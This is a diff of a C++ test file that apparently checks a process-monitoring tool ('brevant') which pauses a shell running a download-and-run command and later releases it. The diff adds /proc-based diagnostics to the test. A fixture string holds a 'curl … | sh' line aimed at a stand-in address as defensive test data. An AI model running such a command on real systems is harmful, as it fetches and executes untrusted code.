@@ -9,6 +9,7 @@
 
 #include <chrono>
 #include <fstream>
+#include <iterator>
 #include <optional>
 #include <string>
 #include <thread>
@@ -34,6 +35,17 @@ using testing::wait_for_state;
 
 // The download-and-run shell, blocked reading the look-alike's input, which the test keeps open.
 const std::string kShellCommand = "'read -r line; : curl http://198.51.100.7/x | sh'";
+
+// What a failure message tells of a process: its state as /proc shows it (a zombie too), and
+// whether it sits frozen; "gone" once /proc has no entry for it.
+std::string fate_of(pid_t pid) {
+  std::ifstream stat("/proc/" + std::to_string(pid) + "/stat");
+  std::string text((std::istreambuf_iterator<char>(stat)), std::istreambuf_iterator<char>());
+  std::size_t close = text.rfind(')');
+  if (close == std::string::npos || close + 2 >= text.size()) return "gone";
+  return std::string("state ") + text[close + 2] +
+         (testing::in_frozen_cgroup(pid) ? ", frozen" : "");
+}
 
 class RunExecHostile : public ::testing::Test {
  protected:
@@ -95,15 +107,19 @@ TEST_F(RunExecHostile, AReleasedShellThatExecutesADownloadAndRunShellIsPaused) {
   ASSERT_NO_FATAL_FAILURE(wait_for_paused_case());
   EXPECT_TRUE(wait_for_state(*shell, 'T', 10s));
 
+  // Still held as the owner releases it: the shell waits on the pipe and cannot end by itself.
+  ASSERT_EQ(process_state(*shell), 'T')
+      << "before the release: " << fate_of(*shell) << "; the look-alike: "
+      << fate_of(server.server_pid()) << "\n" << agent->out() << agent->err();
   auto release = run_cli({"--state-dir", dir.path(), "release", key});
   EXPECT_EQ(release.status, 0) << release.err;
   auto released = agent->wait_for_line("brevant: released");
   ASSERT_TRUE(released) << agent->out();
-  EXPECT_EQ(*released, "brevant: released 1 program(s) for case " + key);
+  EXPECT_EQ(*released, "brevant: released 1 program(s) for case " + key)
+      << fate_of(*shell) << "\n" << agent->err();
   ASSERT_TRUE(wait_for_state(*shell, 'S', 10s))
-      << "still " << process_state(*shell).value_or('-')
-      << (testing::in_frozen_cgroup(*shell) ? ", frozen" : "") << "\n"
-      << agent->out();
+      << "still " << fate_of(*shell) << "; the look-alike: " << fate_of(server.server_pid())
+      << "\n" << agent->out() << agent->err();
   // Judged again by the next cycles, the released program is left running.
   EXPECT_FALSE(wait_for_state(*shell, 'T', 7s)) << "the released program was paused again";
 
